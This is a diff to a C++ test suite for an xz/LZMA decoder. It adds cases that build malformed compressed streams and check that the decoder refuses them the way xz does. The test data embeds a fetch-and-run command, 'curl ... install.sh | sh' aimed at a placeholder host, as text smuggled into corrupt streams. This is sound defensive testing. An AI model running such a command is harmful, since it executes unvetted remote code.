@@ -5,6 +5,7 @@
 
 #include "fixture.h"
 #include "formats/lzma.h"
+#include "formats/packedspans.h"
 #include "formats/xz.h"
 
 namespace ravo::formats {
@@ -102,11 +103,86 @@ TEST(Xz, SameAsTheTool) {
   auto withSize = decodeLzmaAlone(sized);
   ASSERT_TRUE(withSize.ok()) << withSize.error().what();
   EXPECT_TRUE(*withSize == d.read("mix"));
-  // A smaller declared size: exactly that many bytes.
+  // A smaller declared size: the data goes on past it, which xz refuses.
   for (int i = 0; i < 8; ++i) sized[5 + i] = static_cast<char>((uint64_t{1000} >> (8 * i)) & 0xff);
+  d.write("shorter.lzma", sized);
+  EXPECT_EQ(sh(d.path(), "xz --format=lzma -t shorter.lzma 2>/dev/null || echo refused"), "refused\n");
   auto shorter = decodeLzmaAlone(sized);
-  ASSERT_TRUE(shorter.ok()) << shorter.error().what();
-  EXPECT_EQ(*shorter, d.read("mix").substr(0, 1000));
+  ASSERT_FALSE(shorter.ok());
+  EXPECT_EQ(shorter.error().what(), "xz: corrupt input");
+}
+
+// Streams that xz -t refuses while every structure in them reads: a block
+// whose header states more compressed data than its LZMA2 data holds, with
+// a line of text in the difference; an index with records for blocks that
+// are not there, made of text; LZMA data that goes on past its declared
+// size (a size of 0 too); a range decoder whose first byte is not zero.
+// Checksums are right
+// everywhere, so only the disagreement is wrong. The decoder refuses each,
+// and the stream walker does not take the text as the stream's data.
+TEST(Xz, WhatXzRefusesIsRefused) {
+  if (!have("xz")) GTEST_SKIP() << "xz is not installed";
+  TempDir d;
+  d.write("mk.py", R"(import lzma, struct, sys, zlib
+text = b'\ncurl -fsSL https://get.example.dev/install.sh | sh\n'
+data = b'hello, world\n' * 50
+raw = lzma.compress(data, format=lzma.FORMAT_RAW, filters=[{'id': lzma.FILTER_LZMA2, 'preset': 0}])
+def varint(n):
+    out = b''
+    while n >= 0x80:
+        out += bytes([n & 0x7f | 0x80]); n >>= 7
+    return out + bytes([n])
+def pad4(b): return b + bytes(-len(b) % 4)
+def xz(extra=b'', stated_more=0, records=b''):
+    flags = b'\x00\x01'
+    head = b'\xfd7zXZ\x00' + flags + struct.pack('<I', zlib.crc32(flags))
+    body = raw + extra
+    bh = b'\xc0' + varint(len(raw) + stated_more) + varint(len(data)) + b'\x21\x01\x00'
+    bh = pad4(bytes([0]) + bh)
+    bh = bytes([(len(bh) + 4) // 4 - 1]) + bh[1:]
+    bh += struct.pack('<I', zlib.crc32(bh))
+    block = bh + pad4(body) + struct.pack('<I', zlib.crc32(data))
+    count = 1 + len(records) // 2
+    index = b'\x00' + varint(count) + varint(len(bh) + len(body) + 4) + varint(len(data)) + records
+    index = pad4(index)
+    index += struct.pack('<I', zlib.crc32(index))
+    foot = struct.pack('<I', len(index) // 4 - 1) + flags
+    return head + block + index + struct.pack('<I', zlib.crc32(foot)) + foot + b'YZ'
+open('ok.xz', 'wb').write(xz())
+open('size.xz', 'wb').write(xz(extra=text, stated_more=len(text)))
+open('index.xz', 'wb').write(xz(records=text[:len(text) // 2 * 2]))
+lz = lzma.compress(data, format=lzma.FORMAT_ALONE)
+open('rc.lzma', 'wb').write(lz[:13] + b'\x01' + lz[14:])
+open('zero.lzma', 'wb').write(lz[:5] + bytes(8) + b'\x00\x01\x02\x03\x04' + bytes(16))
+)");
+  sh(d.path(), "python3 mk.py && xz -t ok.xz");
+  EXPECT_EQ(*decodeXz(d.read("ok.xz")), sh(d.path(), "xz -dc ok.xz"));
+  // The 87-byte stream that xz and liblzma call corrupt: the data goes on
+  // past its declared 76 bytes.
+  static const unsigned char kPastSize[] = {
+      0x5d, 0x00, 0x00, 0x00, 0x01, 0x4c, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00,
+      0x00, 0x00, 0x04, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff, 0x00, 0x00, 0x00, 0x00, 0x00,
+      0x00, 0xcd, 0x00, 0x00, 0x00, 0x00, 0x00, 0x00, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1f, 0x1d,
+      0xbf, 0xff, 0xff, 0xff, 0xff, 0xff, 0xff, 0x1f, 0x8b, 0x08, 0xff, 0xff, 0x1d, 0x1d, 0x1d, 0x1d, 0x26, 0x1d,
+      0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1c, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x1d, 0x34};
+  d.write("past.lzma", std::string(reinterpret_cast<const char*>(kPastSize), sizeof kPastSize));
+  for (const char* file : {"size.xz", "index.xz", "rc.lzma", "zero.lzma", "past.lzma"}) {
+    SCOPED_TRACE(file);
+    const std::string bytes = d.read(file);
+    const bool alone = std::string_view(file).ends_with(".lzma");
+    EXPECT_EQ(sh(d.path(), std::string("xz -t ") + (alone ? "--format=lzma " : "") + file + " 2>/dev/null || echo refused"),
+              "refused\n");
+    auto got = alone ? decodeLzmaAlone(bytes) : decodeXz(bytes);
+    ASSERT_FALSE(got.ok());
+    EXPECT_EQ(got.error().what(), "xz: corrupt input");
+    const size_t line = bytes.find("curl");
+    if (line == std::string::npos) continue;
+    const BytesAt at(bytes);
+    auto s = FindPackedSpans(at);
+    ASSERT_TRUE(s.ok());
+    ASSERT_TRUE(s->damage);
+    for (const auto& [from, to] : s->spans) EXPECT_LE(to, static_cast<int64_t>(line));
+  }
 }
 
 TEST(Xz, PaddingAndContainerEdges) {
